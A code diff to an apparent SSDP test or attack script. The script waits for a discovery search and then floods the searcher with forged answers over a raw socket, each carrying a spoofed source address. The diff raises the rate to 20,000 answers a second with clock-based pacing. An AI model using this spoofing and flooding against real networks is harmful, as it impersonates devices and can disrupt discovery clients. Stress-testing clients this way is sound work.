@@ -21,8 +21,9 @@ import time
 
 GROUP = "239.255.255.250"
 SSDP_PORT = 1900
+RATE = 20000  # answers a second: the search's socket keeps up
 BURST = 50
-PAUSE_SECONDS = 0.002
+PAUSE_SECONDS = 0.001
 WAIT_SECONDS = 60.0  # for the search to come
 
 
@@ -76,6 +77,7 @@ def main():
                              socket.inet_aton(options.listen_address))
     listener.setsockopt(socket.IPPROTO_IP, socket.IP_ADD_MEMBERSHIP, membership)
     raw = socket.socket(socket.AF_INET, socket.SOCK_RAW, socket.IPPROTO_RAW)
+    answers = [answer(sender) for sender in senders]
     print("listening", options.listen_address, flush=True)
 
     listener.settimeout(WAIT_SECONDS)
@@ -86,9 +88,15 @@ def main():
     else:
         sys.exit("no search among the first 1000 datagrams")
     started = time.monotonic()
-    for first in range(0, len(senders), BURST):
-        for sender in senders[first:first + BURST]:
-            raw.sendto(datagram(sender, host, port, answer(sender)), (host, 0))
+    sent = 0
+    # Paced by the clock, not by the sleeps: a late wake-up sends more.
+    for _ in range(len(senders)):
+        due = min(len(senders), int((time.monotonic() - started) * RATE) + BURST)
+        for sender, payload in zip(senders[sent:due], answers[sent:due]):
+            raw.sendto(datagram(sender, host, port, payload), (host, 0))
+        sent = due
+        if sent == len(senders):
+            break
         time.sleep(PAUSE_SECONDS)
     print("forged", len(senders), "to", f"{host}:{port}", "in",
           f"{time.monotonic() - started:.3f}", flush=True)
